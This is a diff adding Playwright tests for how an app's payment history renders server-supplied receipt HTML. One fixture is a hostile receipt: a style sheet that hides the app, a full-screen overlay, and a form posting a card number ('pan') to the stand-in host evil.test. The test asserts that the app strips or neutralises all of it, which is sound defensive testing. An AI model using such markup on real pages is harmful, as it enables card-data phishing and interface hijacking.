@@ -84,6 +84,73 @@ test.describe('the payment history', () => {
     await expect(toast(page)).toContainText('The receipt could not be fetched: Receipt not ready');
   });
 
+  test('a receipt\'s style sheet, cover and form are not drawn; the app keeps its look', async ({ page, sandbox }) => {
+    const hostile = [
+      '<style>ion-content, ion-header, app-page-bar { display: none !important } body { background: red }</style>',
+      '<div class="receipt" style="color: #222">',
+      '<h2 style="color: #1f3f8f">Receipt #7003</h2>',
+      '<p data-testid="receipt-total" style="font-weight: bold; text-align: right">1240 kr.</p>',
+      '<div data-testid="receipt-cover" style="position: fixed; inset: 0; z-index: 99999; background: white">',
+      'Scan</div>',
+      '<form action="https://evil.test/collect" method="post"><input name="pan"><button>Pay</button></form>',
+      '</div>',
+    ].join('');
+    await sandbox.script({ method: 'GET', path: RECEIPT, body: { receipt_content: hostile } });
+    await openHistory(page, sandbox);
+    await page.getByTestId('history-item').first().click();
+    await sheetButton(page, 'View Receipt').click();
+
+    const receipt = page.getByTestId('receipt-content');
+    await expect(receipt.getByTestId('receipt-total')).toBeVisible();
+    await expect(receipt.locator('h2')).toHaveAttribute('style', /color/);
+    await expect(page.getByTestId('receipt-back')).toBeVisible();
+    await expect(receipt.locator('style, form, input, button')).toHaveCount(0);
+    const sheets = await page.locator('style').evaluateAll((all) => all.map((s) => s.textContent ?? ''));
+    expect(sheets.filter((rules) => rules.includes('background: red'))).toEqual([]);
+    const cover = receipt.getByTestId('receipt-cover');
+    await expect(cover).toHaveCSS('position', 'static');
+    await expect(cover).not.toHaveAttribute('style', /z-index|inset/);
+    await expect(page.locator('body')).not.toHaveCSS('background-color', 'rgb(255, 0, 0)');
+    await expectAccessible(page);
+    await page.getByTestId('receipt-back').click();
+    await expect(receipt).toHaveCount(0);
+    await expect(page.getByTestId('history-item').first()).toBeVisible();
+  });
+
+  test.describe('items of kinds the app does not list, or with keys that are not numbers', () => {
+    const item = (type: string, id: string | number, title: string) => ({
+      id,
+      type,
+      title,
+      tags: [],
+      amount: 2500,
+      subheading: '01.12.2026',
+      company_payment: false,
+    });
+    const ITEMS = [
+      item('camping_payment', 7010, 'Tjaldsvæði Skaftafelli'),
+      item('subscription', 7011, 'Áskrift'),
+      item('payment', 'A-7012', 'Harpa'),
+    ];
+
+    for (const [index, { type, id, title }] of ITEMS.entries()) {
+      test(`${title} (${type} ${id}) opens the receipt choices and shows its receipt`, async ({ page, sandbox }) => {
+        const path = `/api/v1/billing/${type}/${id}/receipt/`;
+        await sandbox.script([
+          { method: 'GET', path: HISTORY, body: { items: ITEMS } },
+          { method: 'GET', path, body: { receipt_content: `<p data-testid="receipt-title">${title}</p>` } },
+        ]);
+        await openHistory(page, sandbox);
+        await page.getByTestId('history-item').nth(index).click();
+        await expect(page.locator('ion-action-sheet')).toContainText('Payment Receipt');
+        await sheetButton(page, 'View Receipt').click();
+        await expect(page.getByTestId('receipt-title')).toHaveText(title);
+        const [asked] = await requestsTo(sandbox, path);
+        expect(asked.query).toMatchObject({ lang: 'en' });
+      });
+    }
+  });
+
   test('a tapped payment notice opens the receipt choices on the history page', async ({ page, sandbox }) => {
     await startSignedIn(page, sandbox);
     await page.evaluate(() =>
